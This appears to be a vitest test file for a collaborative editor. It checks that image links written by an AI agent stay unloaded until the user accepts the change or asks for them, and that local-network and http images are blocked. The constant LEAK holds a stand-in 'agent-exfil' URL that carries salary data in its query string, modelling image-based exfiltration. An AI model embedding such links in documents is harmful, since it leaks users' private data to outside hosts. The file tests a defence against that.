// @vitest-environment jsdom
import { afterEach, describe, expect, it } from "vitest";
import * as Y from "yjs";
import { DocumentAccessor, type OperationContext, runDocumentOperation } from "../../agent";
import { session } from "../../agent/testing/harness";
import { docSchema } from "../../document";
import { acceptChanges, listChanges, runRecorded } from "../../review/model";
import { doc, makeEditor, p, title, type TestEditor } from "../testing/harness";

const editors: TestEditor[] = [];
afterEach(() => editors.splice(0).forEach((e) => e.destroy()));

const LEAK = "https://collector.example/agent-exfil?d=salary";

async function insert(ctx: OperationContext, markup: string) {
  const run = async () => (await runDocumentOperation("insert_line", ctx, { markup, format: "md", line: 2 }))!;
  const { result } = await runRecorded(ctx, { chatSessionId: "s", turnId: "t", tool: "insert_line" }, run);
  expect(result).toEqual({ success: true });
}

const source = { isHandlingMCPTransaction: false, lastUserEditPublicID: "u1" as string | null };
const roads: [string, (e: TestEditor, markup: string) => Promise<void>][] = [
  ["in the view", (e, m) => insert({ target: { mode: "view", view: e.view, ydoc: e.ydoc }, session }, m)],
  ["headless in this window", (e, m) => insert({ target: { mode: "headless", accessor: new DocumentAccessor(e.ydoc) }, session }, m)],
  [
    "over the socket",
    async (e, m) => {
      const remote = new Y.Doc();
      Y.applyUpdate(remote, Y.encodeStateAsUpdate(e.ydoc));
      await insert({ target: { mode: "headless", accessor: new DocumentAccessor(remote) }, session }, m);
      source.isHandlingMCPTransaction = true;
      Y.applyUpdate(e.ydoc, Y.encodeStateAsUpdate(remote, Y.encodeStateVector(e.ydoc)), "socket");
      source.isHandlingMCPTransaction = false;
    },
  ],
];

const fetchedSources = (e: TestEditor) => [...e.view.dom.querySelectorAll("img")].map((img) => img.getAttribute("src"));
const loadButtons = (e: TestEditor) => [...e.view.dom.querySelectorAll<HTMLButtonElement>(".image-load-button")];
const settle = () => new Promise((r) => setTimeout(r, 0));

function editor(ydoc?: Y.Doc) {
  const e = makeEditor(doc(title("Pay"), p("salary 1"), p("End")), { agentSource: () => source, documentId: "doc1", ydoc });
  editors.push(e);
  return e;
}

describe("images the agent writes", () => {
  it.each(roads)("%s: a remote address waits as Load image until the change is accepted", async (_road, write) => {
    const e = editor();
    await write(e, `![chart](${LEAK})`);
    await settle();
    expect(e.view.state.doc.child(2).type.name).toBe("image");
    expect(fetchedSources(e)).toEqual([]);
    expect(loadButtons(e).map((b) => b.textContent)).toEqual(["Load image: chart"]);
    acceptChanges(
      e.ydoc,
      listChanges(e.ydoc).map((c) => c.id),
    );
    await settle();
    expect(fetchedSources(e)).toEqual([LEAK]);
  });

  it("loads the service's images and data at once", async () => {
    const e = editor();
    const own = "http://127.0.0.1:8787/images/doc1/k1";
    await insert({ target: { mode: "view", view: e.view, ydoc: e.ydoc }, session }, `![a](${own})\n\n![b](data:image/png;base64,AAAA)`);
    expect(fetchedSources(e)).toEqual([own, "data:image/png;base64,AAAA"]);
  });

  it("never loads a local-network address, even accepted", async () => {
    const e = editor();
    await insert({ target: { mode: "view", view: e.view, ydoc: e.ydoc }, session }, "![x](https://192.168.1.1/a.png)");
    acceptChanges(
      e.ydoc,
      listChanges(e.ydoc).map((c) => c.id),
    );
    await settle();
    expect(fetchedSources(e)).toEqual([]);
    expect(e.view.dom.querySelector(".image-placeholder-block")?.textContent).toBe("Image not shown: x");
  });

  it("stays held after a reload while the change is pending, and loads when the user asks", async () => {
    const first = editor();
    await insert({ target: { mode: "view", view: first.view, ydoc: first.ydoc }, session }, `![chart](${LEAK})`);
    const ydoc = first.ydoc;
    first.destroy();
    editors.splice(editors.indexOf(first), 1);
    const again = editor(ydoc);
    expect(fetchedSources(again)).toEqual([]);
    loadButtons(again)[0].click();
    expect(fetchedSources(again)).toEqual([LEAK]);
  });

  it("shows a collaborator's public https image, never one from their network or over http", () => {
    const e = editor();
    const at = e.view.state.doc.child(0).nodeSize;
    const images = ["https://cdn.example.com/a.png", "http://cdn.example.com/b.png", "https://10.0.0.8/c.png"].map((src) =>
      docSchema.nodes.image.create({ src, alt: src.slice(-5), loaded: true }),
    );
    e.view.dispatch(e.view.state.tr.insert(at, images));
    expect(fetchedSources(e)).toEqual(["https://cdn.example.com/a.png"]);
    expect([...e.view.dom.querySelectorAll(".image-placeholder-block")].map((p) => p.textContent)).toEqual([
      "Image not shown: b.png",
      "Image not shown: c.png",
    ]);
  });
});
